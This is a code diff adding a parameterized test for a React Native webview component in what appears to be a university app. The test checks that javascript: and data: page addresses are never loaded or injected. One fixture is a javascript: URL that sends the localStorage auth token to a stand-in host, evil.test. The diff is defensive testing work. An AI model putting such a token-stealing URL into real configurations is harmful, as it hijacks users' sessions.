@@ -174,4 +174,32 @@ describe('VlrWebview', () => {
     act(() => page().onNavigationStateChange?.(state({ url: 'https://sso.velora.edu.hk/cas/login' })));
     expect(showAlert).not.toHaveBeenCalled();
   });
+
+  it.each([
+    ['a script', 'javascript:fetch("https://evil.test/?t="+localStorage.getItem("authState"))'],
+    ['a data page', 'data:text/html,<script>parent.alert(1)</script>'],
+  ])('a configured address that is %s loads nothing, on the first show or on Reload', async (_label, hostile) => {
+    const { appConfig } = showPage('Velora Engage');
+    await settle();
+    mockShown.length = 0;
+    mockPage.injectJavaScript.mockClear();
+    appConfig.pages = { 'Velora Engage': hostile };
+    fireEvent.press(screen.getByRole('button', { name: 'Reload' }));
+    await settle();
+    expect(injected().some((script) => script.includes('javascript:') || script.includes('data:'))).toBe(false);
+    expect(mockShown.some((props) => props.source.uri === hostile)).toBe(false);
+
+    mockShown.length = 0;
+    const fresh = new FakeAppConfig();
+    fresh.pages = { 'Velora Engage': hostile };
+    const Page = constructVlrWebview('Velora Engage');
+    render(
+      <StoresProvider stores={{ appConfig: fresh, menu: { activeRouteName: 'home' }, auth: { webviewCookies: '' }, studentTerm: { stdtInfo: [] } } as unknown as Partial<ProvidedStores>}>
+        <Page />
+      </StoresProvider>,
+    );
+    await settle();
+    expect(mockShown).toHaveLength(0);
+  });
 });
+
